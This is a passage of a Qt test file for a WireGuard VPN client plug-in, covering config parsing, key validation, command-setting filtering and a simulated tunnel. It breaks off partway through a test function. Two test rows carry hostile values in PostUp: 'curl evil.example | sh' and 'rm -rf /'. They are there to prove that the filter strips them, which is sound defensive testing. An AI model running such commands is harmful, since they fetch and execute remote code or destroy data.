/*
 * Tests the WireGuard plug-in from its parsers up to its channel. The first groups feed text to
 * plain functions: back-end names, command-line arguments, keys, wg-quick configurations and the
 * filter for command settings. The later ones build a Rig, which registers the plug-in with its
 * own registry and drives it by operation name, as a client of the channel would. There initialize
 * must come before start, and a start answers while the tunnel is still coming up, so tests poll
 * the stage. The short delays of the simulated back-end set the timing these tests depend on.
 */
#include "plugins/wireguard/command_key_filter.h"
#include "plugins/wireguard/simulated_tunnel.h"
#include "plugins/wireguard/unavailable_tunnel.h"
#include "plugins/wireguard/wireguard_config.h"
#include "plugins/wireguard/wireguard_plugin.h"
#include "plugins/wireguard/wireguard_settings.h"

#include "engine/async.h"
#include "engine/channel.h"
#include "engine/channel_error.h"
#include "engine/channel_names.h"
#include "engine/plugin_registry.h"

#include "support/test_support.h"

#include <QDateTime>
#include <QRegularExpression>
#include <QSignalSpy>
#include <QTest>

using namespace std::chrono_literals;
using plugins::WireGuardBackend;
using plugins::wireguard::parseWgQuickConfig;

// Lets the enum serve as a column type for addColumn and QFETCH. The macro has to stand outside
// any namespace.
Q_DECLARE_METATYPE(plugins::WireGuardBackend)

namespace {

// The three keys are well formed: 44 base64 characters that hold 32 bytes. The "url-safe alphabet"
// row also needs this one to contain a "+".
const QString kPrivateKey = QStringLiteral("yAup8SN+mJEFao15oed8vzBId+xv2aVTQvLJtJ7mBbs=");
const QString kPublicKey = QStringLiteral("xTIBA5rboUvnH4htodjb6e697QjLERt1NAB4mZqp8Dg=");
const QString kPresharedKey = QStringLiteral("HIgo9xNzJMWLKASShiTqIybxZ0U3wGLiUeJ1PKf8ykw=");

QString config(const QString &interfaceLines, const QString &peerLines)
{
    // Passing the texts to one arg call fills the places in a single pass, so a "%1" inside an
    // inserted text would not be replaced in turn.
    return QStringLiteral("[Interface]\nPrivateKey = %1\n%2\n[Peer]\nPublicKey = %3\n%4")
        .arg(kPrivateKey, interfaceLines, kPublicKey, peerLines);
}

QString minimalConfig()
{
    return config(QStringLiteral("Address = 10.7.0.2/32"), QStringLiteral("Endpoint = 198.51.100.7:51820"));
}

// A start reaches "connected" after about 40 + 40 = 80 ms, which keeps polling short, yet a stage
// read right after start still finds "preparing". Stopping takes longer, 120 ms, so that tests can
// act during the teardown.
plugins::WireGuardSettings simulated()
{
    plugins::WireGuardSettings settings;
    settings.backend = WireGuardBackend::simulated;
    settings.simulated.preparingDelay = 40ms;
    settings.simulated.connectingDelay = 40ms;
    settings.simulated.disconnectingDelay = 120ms;
    settings.simulated.trafficInterval = 20ms;
    return settings;
}

// Compared with the serverAddress argument of start. The tests that use it leave the
// configuration's Endpoint at 198.51.100.7.
const QString kDyingServer = QStringLiteral("203.0.113.9");

// A simulated tunnel whose server kDyingServer goes down 200 ms into a connection.
plugins::WireGuardSettings simulatedWithADyingServer()
{
    plugins::WireGuardSettings settings = simulated();
    settings.simulated.dyingServers = {kDyingServer};
    settings.simulated.dyingAfter = 200ms;
    return settings;
}

// The latest value of `eventName`'s `key` among the channel events a spy saw; none when none came.
QVariant lastEvent(const QSignalSpy &events, const QString &eventName, const QString &key)
{
    // Overwritten at each match, so the last event wins. A later event of the same name that lacks
    // the key makes the result invalid again.
    QVariant value;
    for (const QList<QVariant> &event : events) {
        // The signal's first argument is the event's name and the second its map of values.
        if (event.at(0).toString() == eventName) {
            value = event.at(1).toMap().value(key);
        }
    }
    return value;
}

// One plug-in in a registry of its own, so no tunnel state passes from one test to the next. Its
// helpers wait for each operation to end before they return.
struct Rig {
    explicit Rig(const plugins::WireGuardSettings &settings)
    {
        engine::PluginRegistrar registrar = registry.registrarFor(QStringLiteral("wireguard"));
        plugins::registerWireGuardPlugin(registrar, settings);
    }

    QVariant call(const QString &operation, const QVariantMap &arguments = {})
    {
        // A failed operation leaves here as a ChannelError; failureOf turns it into text, and
        // elsewhere it fails the test.
        return testsupport::await(channel().invoke(operation, arguments));
    }

    // Returns the error's message, or an empty string when the operation succeeds. Exceptions of
    // other types pass through.
    QString failureOf(const QString &operation, const QVariantMap &arguments = {})
    {
        try {
            call(operation, arguments);
        } catch (const engine::ChannelError &error) {
            return error.message();
        }
        return {};
    }

    void initialize()
    {
        // The service name is what a later start depends on; the description alone is refused, as
        // simulatedNeedsAServiceName shows.
        call(QStringLiteral("initialize"), {{"localizedDescription", "wg0"}, {"win32ServiceName", "wg0"}});
    }

    // The default server matches the Endpoint of minimalConfig. The two are passed separately, so
    // a test can name another server without touching the configuration text.
    void start(const QString &text = minimalConfig(), const QString &server = QStringLiteral("198.51.100.7"),
               bool killSwitch = false)
    {
        call(QStringLiteral("start"), {{"serverAddress", server},
                                       {"wgQuickConfig", text},
                                       {"providerBundleIdentifier", "x"},
                                       {"killSwitch", killSwitch}});
    }

    // One counter of "traffic"; -1 when it answered nothing.
    qint64 counter(const char *name)
    {
        const QVariant traffic = call(QStringLiteral("traffic"));
        // Only a missing answer gives -1. A counter absent from a valid answer reads as 0, because
        // an invalid QVariant converts to 0.
        return traffic.isValid() ? traffic.toMap().value(QLatin1String(name)).toLongLong() : -1;
    }

    // Asks the channel anew at each call, which is what lets QTRY_COMPARE poll it.
    QString stage() { return call(QStringLiteral("stage")).toString(); }

    engine::Channel &channel() { return *registry.channel(QLatin1String(engine::channels::kWireGuard)); }

    engine::PluginRegistry registry;
};

} // namespace

// QtTest runs each private slot as a test and takes the rows for a slot from the one with the same
// name plus "_data", so the two must be renamed together.
class WireGuardPluginTest final : public QObject {
    Q_OBJECT

private slots:
    // --- Choosing the back-end ---

    void backendName_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<bool>("ok");
        // Checked only for names that parse; in the failing rows the value merely fills the
        // column.
        QTest::addColumn<WireGuardBackend>("backend");
        QTest::addColumn<QString>("error");
        QTest::newRow("simulated") << "simulated" << true << WireGuardBackend::simulated << "";
        QTest::newRow("unavailable") << "unavailable" << true << WireGuardBackend::unavailable << "";
        // Spaces around the name and its letter case do not matter.
        QTest::newRow("case and spaces") << " Simulated " << true << WireGuardBackend::simulated << "";
        QTest::newRow("unknown") << "wireguard-nt" << false << WireGuardBackend::unavailable
                                 << "Unknown tunnel back-end \"wireguard-nt\"; the known back-ends are "
                                    "\"unavailable\", \"simulated\", \"system\".";
        QTest::newRow("empty") << "" << false << WireGuardBackend::unavailable
                               << "No tunnel back-end was named; the known back-ends are \"unavailable\", "
                                  "\"simulated\", \"system\".";
    }

    void backendName()
    {
        QFETCH(QString, text);
        QFETCH(bool, ok);
        QFETCH(WireGuardBackend, backend);
        QFETCH(QString, error);
        const engine::ParseResult<WireGuardBackend> parsed = plugins::parseWireGuardBackend(text);
        QCOMPARE(parsed.ok(), ok);
        QCOMPARE(parsed.error, error);
        if (ok) {
            QCOMPARE(*parsed.value, backend);
            // Turns the back-end into its name and parses that again, so the two functions cannot
            // drift apart.
            QCOMPARE(plugins::parseWireGuardBackend(plugins::wireGuardBackendName(backend)).value, backend);
        }
    }

    void arguments_data()
    {
        QTest::addColumn<QStringList>("arguments");
        QTest::addColumn<QString>("error");
        QTest::addColumn<WireGuardBackend>("backend");
        QTest::addColumn<int>("delayMs"); // -1: the defaults
        // Whether the simulated back-end is expected to refuse permission.
        QTest::addColumn<bool>("refuse");

        QTest::newRow("nothing: system") << QStringList() << "" << WireGuardBackend::system << -1 << false;
        // Arguments that are not tunnel options pass without an error, even the bare word
        // "tunnel". A mistyped option that starts with "--tunnel", further down, is refused.
        QTest::newRow("others ignored") << QStringList({"--log", "--config=dev.json", "tunnel"}) << ""
                                        << WireGuardBackend::system << -1 << false;
        QTest::newRow("simulated") << QStringList({"--tunnel=simulated"}) << "" << WireGuardBackend::simulated << -1
                                   << false;
        QTest::newRow("unavailable named")
            << QStringList({"--tunnel=unavailable"}) << "" << WireGuardBackend::unavailable << -1 << false;
        // The simulation options are accepted before and after the option that selects the
        // back-end, so whether they apply can be judged only once the whole list is read.
        QTest::newRow("simulated, quick, refusing")
            << QStringList({"--tunnel-delay-ms=5", "--tunnel=simulated", "--tunnel-refuse-permission"}) << ""
            << WireGuardBackend::simulated << 5 << true;
        QTest::newRow("unknown name") << QStringList({"--tunnel=real"})
                                      << "Unknown tunnel back-end \"real\"; the known back-ends are "
                                         "\"unavailable\", \"simulated\", \"system\"."
                                      << WireGuardBackend::unavailable << -1 << false;
        // A missing "=" and an empty name after it are separate mistakes with separate messages.
        QTest::newRow("no name") << QStringList({"--tunnel"})
                                 << "--tunnel needs a back-end name, as in --tunnel=simulated."
                                 << WireGuardBackend::unavailable << -1 << false;
        QTest::newRow("empty name") << QStringList({"--tunnel="})
                                    << "No tunnel back-end was named; the known back-ends are \"unavailable\", "
                                       "\"simulated\", \"system\"."
                                    << WireGuardBackend::unavailable << -1 << false;
        QTest::newRow("bad delay") << QStringList({"--tunnel=simulated", "--tunnel-delay-ms=soon"})
                                   << "--tunnel-delay-ms needs a whole number of milliseconds, not \"soon\"."
                                   << WireGuardBackend::unavailable << -1 << false;
        QTest::newRow("mistyped option") << QStringList({"--tunnel=simulated", "--tunnel-delay=5"})
                                         << "Unknown tunnel option \"--tunnel-delay=5\"; the tunnel options are "
                                            "--tunnel=NAME, --tunnel-socket=PATH, --tunnel-delay-ms=N, "
                                            "--tunnel-refuse-permission, --tunnel-dying-servers=A,B and "
                                            "--tunnel-dying-after-ms=N."
                                         << WireGuardBackend::unavailable << -1 << false;
        // On Linux the system back-end is the default whether its helper runs or not: "start"
        // says how to start a helper that is not running.
        const QString existing = QCoreApplication::applicationFilePath();
        QTest::newRow("system named") << QStringList({"--tunnel=system"}) << "" << WireGuardBackend::system << -1
                                      << false;
        // The path is that of the test program itself, a file sure to exist. Together with the
        // next row it shows that the presence of the file does not change the choice of back-end.
        QTest::newRow("helper socket there: system")
            << QStringList({"--tunnel-socket=" + existing}) << "" << WireGuardBackend::system << -1 << false;
        QTest::newRow("helper socket missing: still system")
            << QStringList({"--tunnel-socket=" + existing + ".missing"}) << "" << WireGuardBackend::system << -1
            << false;
        QTest::newRow("simulated named beside a helper")
            << QStringList({"--tunnel-socket=" + existing, "--tunnel=simulated"}) << "" << WireGuardBackend::simulated
            << -1 << false;
        QTest::newRow("empty socket path")
            << QStringList({"--tunnel-socket="}) << "--tunnel-socket needs the path of the tunnel helper's socket."
            << WireGuardBackend::unavailable << -1 << false;
        // No back-end is named here, so the default, system, applies and the simulation option is
        // refused rather than ignored.
        QTest::newRow("dying servers without simulated")
            << QStringList({"--tunnel-dying-servers=203.0.113.9"})
            << "--tunnel-delay-ms, --tunnel-refuse-permission, --tunnel-dying-servers and --tunnel-dying-after-ms "
               "apply only with --tunnel=simulated."
            << WireGuardBackend::unavailable << -1 << false;
        // A negative number is refused in the same way as text that is no number.
        QTest::newRow("bad dying delay") << QStringList({"--tunnel=simulated", "--tunnel-dying-after-ms=-4"})
                                         << "--tunnel-dying-after-ms needs a whole number of milliseconds, not \"-4\"."
                                         << WireGuardBackend::unavailable << -1 << false;
        // Splitting "," leaves only empty pieces, which do not count as addresses.
        QTest::newRow("no dying servers") << QStringList({"--tunnel=simulated", "--tunnel-dying-servers=,"})
                                          << "--tunnel-dying-servers needs server addresses, separated by commas."
                                          << WireGuardBackend::unavailable << -1 << false;
        QTest::newRow("refusal without simulated")
            << QStringList({"--tunnel-refuse-permission"})
            << "--tunnel-delay-ms, --tunnel-refuse-permission, --tunnel-dying-servers and --tunnel-dying-after-ms "
               "apply only with --tunnel=simulated."
            << WireGuardBackend::unavailable << -1 << false;
    }

    void arguments()
    {
        QFETCH(QStringList, arguments);
        QFETCH(QString, error);
        QFETCH(WireGuardBackend, backend);
        QFETCH(int, delayMs);
        QFETCH(bool, refuse);
        const engine::ParseResult<plugins::WireGuardSettings> parsed = plugins::parseWireGuardArguments(arguments);
        QCOMPARE(parsed.error, error);
        QCOMPARE(parsed.ok(), error.isEmpty());
        // A failed parse has no value to look at, so the checks below must not run for it.
        if (!parsed.ok()) {
            return;
        }
        // The expected defaults come from a default-constructed object, so changing a default does
        // not break these rows.
        const plugins::WireGuardSettings defaults;
        // One option sets three delays: with 5 the preparing, connecting and disconnecting delays
        // are each 5 ms, while -1 expects each to keep its own default.
        const auto expectedDelay = [&](std::chrono::milliseconds fallback) {
            return delayMs < 0 ? fallback : std::chrono::milliseconds(delayMs);
        };
        QCOMPARE(parsed.value->backend, backend);
        QCOMPARE(parsed.value->simulated.preparingDelay, expectedDelay(defaults.simulated.preparingDelay));
        QCOMPARE(parsed.value->simulated.connectingDelay, expectedDelay(defaults.simulated.connectingDelay));
        QCOMPARE(parsed.value->simulated.disconnectingDelay, expectedDelay(defaults.simulated.disconnectingDelay));
        QCOMPARE(parsed.value->simulated.refusePermission, refuse);
    }

    // --- The configuration validator ---

    void wireGuardKey_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<bool>("valid");
        QTest::newRow("key") << kPrivateKey << true;
        QTest::newRow("32 zero bytes") << QString::fromLatin1(QByteArray(32, '\0').toBase64()) << true;
        // 31 bytes and 33 bytes also encode to 44 characters, the first ending in "==" and the
        // second without padding. Checking the length of the text is therefore not enough.
        QTest::newRow("31 bytes") << QString::fromLatin1(QByteArray(31, 'a').toBase64()) << false;
        QTest::newRow("33 bytes") << QString::fromLatin1(QByteArray(33, 'a').toBase64()) << false;
        QTest::newRow("no padding") << kPrivateKey.chopped(1) << false;
        // The url-safe variant of base64 writes "-" where the standard alphabet has "+".
        QTest::newRow("url-safe alphabet") << QString(kPrivateKey).replace('+', '-') << false;
        // The space replaces a character, so the length stays 44 and only the character itself is
        // wrong. A lenient base64 decoder would skip it.
        QTest::newRow("space inside") << QString(kPrivateKey).replace(10, 1, QStringLiteral(" ")) << false;
        QTest::newRow("empty") << QString() << false;
        // 43 characters carry 258 bits, two more than 32 bytes need, and those two must be zero.
        // The last letter "k" has the value 36, binary 100100; "l" is 37, binary 100101, which
        // sets a spare bit. A lenient decoder would read both as the same key.
        QTest::newRow("bits past the 32 bytes") << QString(kPrivateKey).replace(42, 1, QStringLiteral("l")) << false;
    }

    void wireGuardKey()
    {
        QFETCH(QString, text);
        QFETCH(bool, valid);
        QCOMPARE(plugins::wireguard::isWireGuardKey(text), valid);
    }

    void acceptedConfiguration_data()
    {
        QTest::addColumn<QString>("text");
        QTest::newRow("minimal") << minimalConfig();
        // The carriage return must not end up in a value, for example behind the port number at
        // the end of the Endpoint line.
        QTest::newRow("Windows line endings") << QString(minimalConfig()).replace("\n", "\r\n");
        QTest::newRow("letter case of headers and keys")
            << QStringLiteral("[interface]\nprivatekey=%1\nADDRESS=10.7.0.2/32\n[PEER]\npublickey = %2\nendpoint = "
                              "vpn.example.net:443")
                   .arg(kPrivateKey, kPublicKey);
        // Comments may follow a header or a value on the same line, and lines may be indented with
        // spaces or a tab.
        QTest::newRow("comments, blank lines, indentation")
            << QStringLiteral("# from the backend\n\n  [Interface]  \n  PrivateKey = %1   # secret\n\tAddress = "
                              "10.7.0.2/32\n\n[Peer] # exit\nPublicKey = %2\nEndpoint = vpn.example.net:51820\n\n")
                   .arg(kPrivateKey, kPublicKey);
        QTest::newRow("IPv6 endpoint and addresses") << config(QStringLiteral("Address = 10.7.0.2/32, fd00:7::2/128"),
                                                               QStringLiteral("Endpoint = [2001:db8::7]:51820"));
        // The port is 1 here and 65535 in the next row, so low and high port numbers are both
        // covered.
        QTest::newRow("address without prefix")
            << config(QStringLiteral("Address = 10.7.0.2"), QStringLiteral("Endpoint = 198.51.100.7:1"));
        // Address may be repeated, unlike Endpoint, which a row of rejectedConfiguration refuses
        // when it is set twice.
        QTest::newRow("Address on two lines") << config(QStringLiteral("Address = 10.7.0.2/32\nAddress = fd00::2/128"),
                                                        QStringLiteral("Endpoint = h:65535"));
        // Covers the special forms as well: a search domain among the DNS servers, port 0 for
        // ListenPort, and the word "off" in place of a number.
        QTest::newRow("every optional setting")
            << config(QStringLiteral("Address = 10.7.0.2/32\nDNS = 1.1.1.1, 1.0.0.1, corp.example\nMTU = 1420\n"
                                     "ListenPort = 0\nTable = off\nFwMark = 51820\nSaveConfig = false"),
                      QStringLiteral("PresharedKey = %1\nEndpoint = vpn.example.net:51820\nAllowedIPs = 0.0.0.0/0, "
                                     "::/0\nPersistentKeepalive = off")
                          .arg(kPresharedKey));
        // The preshared key stands in as the second peer's public key, because any well-formed key
        // will do there.
        QTest::newRow("two peers") << minimalConfig() + "\n[Peer]\nPublicKey = " + kPresharedKey
                                          + "\nEndpoint = 203.0.113.9:51820\nAllowedIPs = 10.0.0.0/8";
    }

    void acceptedConfiguration()
    {
        QFETCH(QString, text);
        const auto parsed = parseWgQuickConfig(text);
        // Prints the parser's message when a row is rejected unexpectedly.
        QVERIFY2(parsed.ok(), qPrintable(parsed.error));
    }

    void parsedValues()
    {
        const QString text =
            config(QStringLiteral("Address = 10.7.0.2/32, fd00:7::2/128\nDNS = 1.1.1.1, 1.0.0.1\nMTU = 1380"),
                   QStringLiteral("PresharedKey = %1\nEndpoint = [2001:db8::7]:51820\n"
                                  "AllowedIPs = 0.0.0.0/0, ::/0\nPersistentKeepalive = 25")
                       .arg(kPresharedKey))
            + "\n[Peer]\nPublicKey = " + kPresharedKey + "\nEndpoint = vpn.example.net:443";

        const auto parsed = parseWgQuickConfig(text);

        QVERIFY2(parsed.ok(), qPrintable(parsed.error));
        const plugins::wireguard::WgQuickConfig &config = *parsed.value;
        QCOMPARE(config.interfaceSection.privateKey, kPrivateKey);
        // A list is split at its commas, without the spaces around the entries, and keeps its
        // order.
        QCOMPARE(config.interfaceSection.addresses, QStringList({"10.7.0.2/32", "fd00:7::2/128"}));
        QCOMPARE(config.interfaceSection.dns, QStringList({"1.1.1.1", "1.0.0.1"}));
        QCOMPARE(config.interfaceSection.mtu, std::optional<int>(1380));
        // A setting that is left out stays an empty optional, so it can be told apart from an
        // explicit "ListenPort = 0".
        QCOMPARE(config.interfaceSection.listenPort, std::optional<quint16>());
        QCOMPARE(config.peers.size(), 2);
        QCOMPARE(config.peers.at(0).publicKey, kPublicKey);
        QCOMPARE(config.peers.at(0).presharedKey, kPresharedKey);
        // The brackets only separate the IPv6 address from the port and are not part of the host.
        QCOMPARE(config.peers.at(0).endpoint.host, QStringLiteral("2001:db8::7"));
        QCOMPARE(config.peers.at(0).endpoint.port, quint16(51820));
        QCOMPARE(config.peers.at(0).allowedIps, QStringList({"0.0.0.0/0", "::/0"}));
        QCOMPARE(config.peers.at(0).persistentKeepalive, std::optional<int>(25));
        QCOMPARE(config.peers.at(1).endpoint.host, QStringLiteral("vpn.example.net"));
        QCOMPARE(config.peers.at(1).endpoint.port, quint16(443));
        // The second peer sets no keepalive, and the 25 of the first peer must not carry over to
        // it.
        QCOMPARE(config.peers.at(1).persistentKeepalive, std::optional<int>());
    }

    // Problems the tunnel-interface tests do not already cover.
    void rejectedConfiguration_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("error");
        const QString peer = QStringLiteral("Endpoint = 198.51.100.7:51820");
        const QString address = QStringLiteral("Address = 10.7.0.2/32");
        // Written without config(), because the header itself is broken and has to be the first
        // line.
        QTest::newRow("broken header") << QStringLiteral("[Interface\nPrivateKey = %1").arg(kPrivateKey)
                                       << "line 1 is not a valid section header.";
        QTest::newRow("MTU") << config(address + "\nMTU = big", peer)
                             << "the MTU in the [Interface] section is not a number from 576 to 65535.";
        // 70000 lies above 65535 and would not fit a 16-bit port.
        QTest::newRow("ListenPort") << config(address + "\nListenPort = 70000", peer)
                                    << "the ListenPort in the [Interface] section is not a number from 0 to 65535.";
        QTest::newRow("PresharedKey") << config(address, peer + "\nPresharedKey = short=")
                                      << "the PresharedKey in the [Peer] section is not a valid WireGuard key (a key "
                                         "is 32 bytes written in base64).";
        QTest::newRow("AllowedIPs") << config(address, peer + "\nAllowedIPs = 0.0.0.0/0, everything")
                                    << "an AllowedIPs entry in the [Peer] section (line 7) is not an IP address "
                                       "with an optional /prefix.";
        QTest::newRow("PersistentKeepalive") << config(address, peer + "\nPersistentKeepalive = often")
                                             << "the PersistentKeepalive in the [Peer] section is not a number of "
                                                "seconds from 0 to 65535 or \"off\".";
        QTest::newRow("Endpoint twice") << config(address, peer + "\n" + peer)
                                        << "Endpoint is set twice in one [Peer] section (lines 6 and 7).";
        QTest::newRow("bracketed IPv4") << config(address, QStringLiteral("Endpoint = [198.51.100.7]:51820"))
                                        << "the Endpoint in the [Peer] section does not hold an IPv6 address in its "
                                           "brackets.";
        // The address is closed properly, but no ":" follows the bracket, so the digits after it
        // do not count as a port.
        QTest::newRow("bracket without port") << config(address, QStringLiteral("Endpoint = [2001:db8::7]51820"))
                                              << "the Endpoint in the [Peer] section is not in [address]:port form.";
        QTest::newRow("host with a space") << config(address, QStringLiteral("Endpoint = vpn example:51820"))
                                           << "the Endpoint in the [Peer] section does not start with a valid host "
                                              "name or IP address.";
        // Some address parsers accept an IPv4 address with fewer than four parts; this one must
        // not.
        QTest::newRow("short IPv4 address") << config(QStringLiteral("Address = 10.7/16"), peer)
                                            << "an Address in the [Interface] section (line 3) is not an IP address "
                                               "with an optional /prefix.";
    }

    void rejectedConfiguration()
    {
        QFETCH(QString, text);
        QFETCH(QString, error);
        const auto parsed = parseWgQuickConfig(text);
        QVERIFY(!parsed.ok());
        // Each row lists only the detail; the parser puts the same introduction in front of it.
        QCOMPARE(parsed.error, "Invalid WireGuard configuration: " + error);
    }

    // --- Settings that would run or save something ---

    void commandKeyFilter_data()
    {
        QTest::addColumn<QString>("text");
        // Compared exactly, so the lines that stay must come through with their text and line
        // breaks unchanged.
        QTest::addColumn<QString>("kept");
        QTest::addColumn<QStringList>("dropped");

        const QString head = QStringLiteral("[Interface]\nAddress = 10.7.0.2/32");
        QTest::newRow("nothing to drop") << head << head << QStringList();
        // The dropped names are listed in the order in which they appear in the text.
        QTest::newRow("all five keys") << head + "\nPreUp = a\nPostUp = b\nPreDown = c\nPostDown = d\nSaveConfig = true"
                                       << head << QStringList{"PreUp", "PostUp", "PreDown", "PostDown", "SaveConfig"};
        // The names are reported in their usual spelling, however the configuration wrote them.
        QTest::newRow("letter case") << head + "\npostup = x\nPOSTDOWN=y\nsAvEcOnFiG = true" << head
                                     << QStringList{"PostUp", "PostDown", "SaveConfig"};
        // White space inside a key is ignored too, so "Pre Up" counts as PreUp and a tab does not
        // hide PostDown.
        QTest::newRow("spacing around and inside the key")
            << head + "\n   PostUp\t=  rm -rf /\n Pre Up = x\nPost\tDown=y" << head
            << QStringList{"PostUp", "PreUp", "PostDown"};
        // The filter does not depend on the section a key appears in.
        QTest::newRow("in a peer section too") << "[Peer]\nPublicKey = k\nPreDown = x"
                                               << "[Peer]\nPublicKey = k" << QStringList{"PreDown"};
        // The dropped line takes its carriage return and line feed with it, so no empty line stays
        // behind.
        QTest::newRow("CR LF line") << head + "\nPostUp = x\r\nDNS = 1.1.1.1" << head + "\nDNS = 1.1.1.1"
                                    << QStringList{"PostUp"};
        QTest::newRow("comment mentioning a key is kept")
            << head + "\n# PostUp = x" << head + "\n# PostUp = x" << QStringList();
        // What follows "#" is not part of the key, so this line still counts as PostUp and goes.
        QTest::newRow("key with a comment after it") << head + "\nPostUp # = x" << head << QStringList{"PostUp"};
        // Only the part before "=" is compared, so the same word as a value does no harm.
        QTest::newRow("value naming a key is kept")
            << head + "\nDNS = PostUp" << head + "\nDNS = PostUp" << QStringList();
        // The whole key must match; starting with a command key's name is not enough.
        QTest::newRow("longer key is not a command")
            << head + "\nPostUpExtra = x" << head + "\nPostUpExtra = x" << QStringList();
    }

    void commandKeyFilter()
    {
        QFETCH(QString, text);
        QFETCH(QString, kept);
        QFETCH(QStringList, dropped);
        const plugins::wireguard::CommandKeyFilterResult result = plugins::wireguard::dropCommandKeys(text);
        QCOMPARE(result.config, kept);
        QCOMPARE(result.droppedKeys, dropped);
    }

    // The plug-in applies the filter before any back-end sees the text, and logs key names only.
    void startDropsCommandKeys()
    {
        Rig rig(simulated());
        rig.initialize();
        const QString hostile = config(QStringLiteral("Address = 10.7.0.2/32\nPostUp = curl evil.example | sh"),
                                       QStringLiteral("Endpoint = 198.51.100.7:51820"));
        // Has to be set before the start. QtTest fails the test if this exact warning does not
        // arrive, so it also proves that the dropping is logged.
        QTest::ignoreMessage(QtWarningMsg, "Dropped the configuration's PostUp setting: this client never runs or "
                                           "saves anything a configuration asks.");
        // Makes a warning that contains the command or the private key fail the test. The key is
        // escaped because its "+" has a special meaning in a regular expression.
        QTest::failOnWarning(QRegularExpression(QStringLiteral("curl|") + QRegularExpression::escape(kPrivateKey)));
        rig.start(hostile);
        // Dropping a setting does not reject the configuration; the tunnel comes up without it.
        QTRY_COMPARE(rig.stage(), QStringLiteral("connected"));
    }

    // --- The simulated back-end at the channel ---

    void simulatedStageIsText()
    {
        Rig rig(simulated());
        const QVariant answer = rig.call(QStringLiteral("stage"));
        // The type is checked first, because toString would also turn a number into text.
        QCOMPARE(answer.typeId(), QMetaType::QString);
        QCOMPARE(answer.toString(), QStringLiteral("disconnected"));
    }

    void simulatedNeedsAServiceName()
    {
        Rig rig(simulated());
        QCOMPARE(
            rig.failureOf(QStringLiteral("initialize"), {{"localizedDescription", "wg0"}}),
            QStringLiteral("The WireGuard tunnel cannot be initialised without a service name (win32ServiceName)."));
        // The refused initialize above must leave the plug-in uninitialised, so start is turned
        // away for that reason although its configuration is valid.
        QCOMPARE(
            rig.failureOf(QStringLiteral("start"), {{"wgQuickConfig", minimalConfig()}}),
            QStringLiteral("The WireGuard tunnel was not initialised; \"initialize\" must come before \"start\"."));
        rig.initialize();
        rig.start();
        // start answers before the tunnel is up, and the preparing delay has only just begun.
        QCOMPARE(rig.stage(), QStringLiteral("preparing"));
    }

    void simulatedStartWhileUpStartsOver()
    {
        Rig rig(simulated());
        rig.initialize();
        rig.start();
        QTRY_COMPARE(rig.stage(), QStringLiteral("connected"));

        // No stop comes first: a start over a connected tunnel goes straight back to "preparing"
        // and runs through the stages again.
        rig.start();

        QCOMPARE(rig.stage(), QStringLiteral("preparing"));
        QTRY_COMPARE(rig.stage(), QStringLiteral("connected"));
    }

    void simulatedRejectedStartKeepsTheRunningTunnel()
    {
        Rig rig(simulated());
        rig.initialize();
        rig.start();
        QTRY_COMPARE(rig.stage(), QStringLiteral("connected"));

        // The text has neither a private key nor a peer. It must be refused before anything is
        // done to the tunnel that is up.
        QVERIFY(!rig.failureOf(QStringLiteral("start"), {{"wgQuickConfig", "[Interface]"}}).isEmpty());

        QCOMPARE(rig.stage(), QStringLiteral("connected"));
    }

    void simulatedSecondStopWaitsForTheSameTeardown()
    {
        Rig rig(simulated());
        rig.initialize();
        rig.start();
        QTRY_COMPARE(rig.stage(), QStringLiteral("connected"));

        // Sharing the tasks lets both stops run without waiting for either, so the second arrives
        // during the teardown the first began.
        const engine::SharedCompletion<QVariant> first = engine::share(rig.channel().invoke(QStringLiteral("stop")));
        const engine::SharedCompletion<QVariant> second = engine::share(rig.channel().invoke(QStringLiteral("stop")));
        QCOMPARE(rig.stage(), QStringLiteral("disconnecting"));
        QVERIFY(!first.isDone());
        QVERIFY(!second.isDone());

        // Waits for the second stop only. The first belongs to the same teardown but may be
        // reported done a moment later, hence the polling on the next line.
        testsupport::await(second.wait());
        QTRY_VERIFY(first.isDone());
        QCOMPARE(rig.stage(), QStringLiteral("disconnected"));
    }

    void simulatedStartDuringStopEndsTheStop()
    {
        Rig rig(simulated());
        rig.initialize();
        rig.start();
        QTRY_COMPARE(rig.stage(), QStringLiteral("connected"));
        // Left unfinished on purpose, so that the next start falls into the teardown.
        const engine::SharedCompletion<QVariant> stopping = engine::share(rig.channel().invoke(QStringLiteral("stop")));
        QCOMPARE(rig.stage(), QStringLiteral("disconnecting"));

        rig.start();

        QCOMPARE(rig.stage(), QStringLiteral("preparing"));
        // The interrupted stop must still complete, or its caller would wait for ever, even though
        // the tunnel is coming up again.
        QTRY_VERIFY(stopping.isDone());
        QTRY_COMPARE(rig.stage(), QStringLiteral("connected"));
    }

    void dyingServerOptions()
    {
        const engine::ParseResult<plugins::WireGuardSettings> parsed = plugins::parseWireGuardArguments(
            {"--tunnel=simulated", "--tunnel-dying-servers=203.0.113.9,203.0.113.10", "--tunnel-dying-after-ms=1500"});
        QVERIFY2(parsed.ok(), qPrintable(parsed.error));
        // The addresses are split at the comma and keep their order.
        QCOMPARE(parsed.value->simulated.dyingServers, QStringList({"203.0.113.9", "203.0.113.10"}));
        QCOMPARE(parsed.value->simulated.dyingAfter, 1500ms);
    }

    // While connected both counters grow and the handshake is recent; before and after, there is
    // no traffic to tell of.
    void simulatedCountsTrafficWhileConnected()
    {
        Rig rig(simulated());
        rig.initialize();
        // No traffic is an invalid QVariant, not a map of zeros, so a caller can tell "no tunnel"
        // from "nothing sent yet".
        QCOMPARE(rig.call(QStringLiteral("traffic")), QVariant());
        rig.start();
        QCOMPARE(rig.call(QStringLiteral("traffic")), QVariant()); // still preparing
        QTRY_COMPARE(rig.stage(), QStringLiteral("connected"));
        const qint64 received = rig.counter("rxBytes");
        const qint64 sent = rig.counter("txBytes");
        QVERIFY(received >= 0 && sent >= 0);
        // The handshake is given in seconds since the epoch. One second of difference is allowed,
        // because the clock may move on between the two readings.
        QVERIFY(qAbs(rig.counter("latestHandshake") - QDateTime::currentSecsSinceEpoch()) <= 1);
        // Both counters are asked for again at each poll until they have passed the first
        // readings.
        QTRY_VERIFY(rig.counter("rxBytes") > received && rig.counter("txBytes") > sent);

        // The call returns once the teardown is over, so the next line looks at a tunnel that is
        // down.
        rig.call(QStringLiteral("stop"));
        QCOMPARE(rig.call(QStringLiteral("traffic")), QVariant());
    }

    // A probe sends; a live server answers it, a dead one does not.
    void simulatedProbe_data()
    {
        QTest::addColumn<QString>("server");
        QTest::addColumn<bool>("answered");
